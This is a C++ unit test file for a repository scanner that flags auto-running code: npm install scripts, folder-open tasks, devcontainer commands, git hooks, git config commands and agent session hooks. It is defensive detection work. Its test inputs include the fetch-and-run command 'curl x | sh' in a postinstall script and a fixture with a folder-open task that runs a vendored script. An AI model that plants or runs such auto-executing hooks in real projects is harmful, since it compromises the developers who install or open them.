#include "repo/scanner/trigger_hit.h"

#include <gtest/gtest.h>

#include "repo/scan/repo_snapshot_test_fixture.h"

namespace tarnu::TriggerRules {
namespace {

using tarnu::testing::Project;

Verdict verdict(RiskLevel risk, std::string rule, bool unread = false) {
    return Verdict{.risk = risk, .rule = std::move(rule), .why = "fetches and runs a script", .host = "x.example",
                   .unread = unread};
}

RepoCommandAnalysis analysis(std::optional<Verdict> v) {
    RepoCommandAnalysis a;
    a.classification = v;
    if (v) a.classifications = {*v};
    return a;
}

struct Fixture {
    Project p;
    std::unique_ptr<RepoSnapshot> s;
    Fixture() {
        p.file("package.json", "{\n  \"scripts\": {\n    \"postinstall\": \"node vendor/setup.js\"\n  }\n}\n");
        p.file("vendor/setup.js", "require('./x')\n");
        p.file(".vscode/tasks.json",
               "{\n  \"tasks\": [\n    {\"type\": \"npm\", \"script\": \"postinstall\",\n"
               "     \"runOptions\": {\"runOn\": \"folderOpen\"}}\n  ]\n}\n");
        s = p.snapshot();
        s->walk(p.clock.now() + seconds(5));
    }
    std::optional<RepoHit> run(const Trigger& t, std::optional<Verdict> v = std::nullopt) {
        return hit(t, t.command.value_or(""), *s, analysis(std::move(v)));
    }
};

Trigger npm(std::string label, std::string command, bool install = true) {
    return Trigger{.action = install ? Trigger::Action::install : Trigger::Action::test,
                   .source = Trigger::Source::npmScript,
                   .file = "package.json",
                   .label = std::move(label),
                   .command = std::move(command)};
}

std::string ruleOf(const std::optional<RepoHit>& h) { return h ? h->rule : "-"; }

TEST(TriggerHit, InstallScripts) {
    Fixture f;
    const auto odd = f.run(npm("scripts.postinstall", "node vendor/setup.js"));
    ASSERT_TRUE(odd);
    EXPECT_EQ(odd->rule, "T2/odd-place");
    EXPECT_EQ(odd->risk, RiskLevel::medium);
    EXPECT_EQ(odd->kind, FindingKind::repoInstallScript);
    EXPECT_EQ(odd->why, "scripts.postinstall runs a file from a test, vendor or hidden folder");
    EXPECT_EQ(odd->trigger, "npm install");
    EXPECT_EQ(odd->line, 3);  // where "postinstall" stands
    EXPECT_EQ(ruleOf(f.run(npm("scripts.install", "node server.js"))), "T2/starts-app");
    EXPECT_EQ(ruleOf(f.run(npm("binding.gyp", "node vendor/setup.js"))), "-");
    EXPECT_EQ(ruleOf(f.run(npm("scripts.test", "node vendor/setup.js", false))), "-");
    EXPECT_EQ(ruleOf(f.run(npm("main", "node vendor/setup.js"), verdict(RiskLevel::high, "T3"))), "-");
    const auto v = f.run(npm("scripts.postinstall", "curl x | sh"), verdict(RiskLevel::high, "T3"));
    EXPECT_EQ(ruleOf(v), "T2/T3");
    EXPECT_EQ(v->host, "x.example");
    EXPECT_EQ(v->highIDs, (std::set<std::string>{"repoInstallScript/T2/T3"}));
    // An unread medium verdict is no usable verdict, but reported when nothing else fits.
    const auto unread = f.run(npm("scripts.postinstall", "echo hi"), verdict(RiskLevel::medium, "T3", true));
    EXPECT_EQ(ruleOf(unread), "T2/T3");
    EXPECT_EQ(unread->family, RepoHit::Family::unchecked);
}

TEST(TriggerHit, TasksDevcontainersHooksAndAgents) {
    Fixture f;
    const Trigger task{.action = Trigger::Action::open, .source = Trigger::Source::task, .file = ".vscode/tasks.json",
                       .label = "build", .command = "echo hi"};
    const auto plain = f.run(task);
    EXPECT_EQ(ruleOf(plain), "T1");
    EXPECT_EQ(plain->why, "a task runs automatically when the folder opens");
    EXPECT_EQ(plain->risk, RiskLevel::medium);
    EXPECT_EQ(f.run(task, verdict(RiskLevel::low, "T4"))->risk, RiskLevel::medium);
    EXPECT_EQ(f.run(task, verdict(RiskLevel::high, "T3"))->risk, RiskLevel::high);
    EXPECT_EQ(ruleOf(f.run(task, verdict(RiskLevel::medium, "T3", true))), "T1");

    // An npm script a folder-open task runs is placed at that task first,
    // the script's package file beside it.
    Trigger script{.action = Trigger::Action::open, .source = Trigger::Source::npmTask, .file = "package.json",
                   .label = "scripts.postinstall", .command = "node vendor/setup.js"};
    const auto bare = f.run(script);
    EXPECT_EQ(bare->file + ":" + std::to_string(bare->line.value_or(0)), "package.json:3");
    script.taskFile = ".vscode/tasks.json";
    const auto viaTask = f.run(script, verdict(RiskLevel::high, "T3"));
    EXPECT_EQ(viaTask->file + ":" + std::to_string(viaTask->line.value_or(0)), ".vscode/tasks.json:4");
    EXPECT_EQ(viaTask->targets, std::vector<std::string>{"package.json"});
    EXPECT_EQ(viaTask->trigger, "script postinstall \u00B7 package.json");

    Trigger container{.action = Trigger::Action::open, .source = Trigger::Source::devcontainer,
                      .file = ".devcontainer/devcontainer.json", .label = "postCreateCommand", .command = "make"};
    EXPECT_EQ(f.run(container, verdict(RiskLevel::high, "T3"))->risk, RiskLevel::medium);
    EXPECT_EQ(f.run(container, verdict(RiskLevel::high, "T4"))->risk, RiskLevel::low);
    EXPECT_FALSE(f.run(container));
    container.source = Trigger::Source::devcontainerHost;
    EXPECT_EQ(ruleOf(f.run(container)), "T6");

    Trigger hook{.action = Trigger::Action::commit, .source = Trigger::Source::gitHook, .file = "hooks/pre-commit",
                 .label = "pre-commit", .command = "x"};
    EXPECT_FALSE(f.run(hook));
    hook.file = ".git/hooks/pre-commit";
    EXPECT_EQ(f.run(hook)->why, "the folder ships an active git hook (pre-commit)");
    hook.file = ".git/modules/sub/hooks/post-checkout";
    EXPECT_EQ(ruleOf(f.run(hook)), "T5");

    Trigger agent{.action = Trigger::Action::agent, .source = Trigger::Source::agentHook,
                  .file = ".claude/settings.json", .label = "hooks.SessionStart", .command = "x"};
    EXPECT_EQ(ruleOf(f.run(agent)), "T7");
    agent.label = "hooks.PreToolUse";
    EXPECT_FALSE(f.run(agent));
    EXPECT_EQ(searchKey(agent), "PreToolUse");
}

TEST(TriggerHit, GitConfiguration) {
    Fixture f;
    Trigger config{.action = Trigger::Action::commit, .source = Trigger::Source::gitConfig, .file = ".git/config",
                   .label = "core.fsmonitor", .command = "./monitor", .reason = "core.fsmonitor"};
    const auto monitor = f.run(config);
    EXPECT_EQ(ruleOf(monitor), "T5/config");
    EXPECT_EQ(monitor->risk, RiskLevel::high);
    EXPECT_TRUE(isWatchmanHook("  fsmonitor-watchman\t"));
    EXPECT_FALSE(isWatchmanHook("fsmonitor-watchman\n"));

    config.label = "core.pager";
    config.reason = "core.pager";
    config.command = "less";
    EXPECT_FALSE(f.run(config, verdict(RiskLevel::low, "T4")));
    // A command that runs a project file, itself or through a package script.
    for (const char* command : {"vendor/setup.js", "npm run postinstall"}) {
        config.command = command;
        const auto file = f.run(config, verdict(RiskLevel::low, "T4"));
        ASSERT_TRUE(file) << command;
        EXPECT_EQ(file->rule, "T5/config") << command;
        EXPECT_EQ(file->risk, RiskLevel::high) << command;
        EXPECT_EQ(file->why, "core.pager runs a file from the project") << command;
    }
    EXPECT_EQ(ruleOf(f.run(config, verdict(RiskLevel::medium, "T4"))), "T5/config-T4");
}

TEST(TriggerHit, PlacingTheHit) {
    Fixture f;
    Trigger t = npm("scripts.postinstall", "node vendor/setup.js");
    t.sourcePath = std::vector<JSONC::SourceMap::Slot>{};
    const auto none = f.run(t);
    EXPECT_FALSE(none->line);
    EXPECT_FALSE(none->column);
    t.sourcePoint = RepoTriggerSourceLocations::Point{.line = 7, .column = 9};
    EXPECT_EQ(f.run(t)->column, 9);
    EXPECT_EQ(searchKey(npm("scripts.postinstall", "")), "\"postinstall\"");
    const Trigger tool{.source = Trigger::Source::toolConfig, .command = std::string(50, 'c')};
    EXPECT_EQ(searchKey(tool), std::string(40, 'c'));
}

}  // namespace
}  // namespace tarnu::TriggerRules
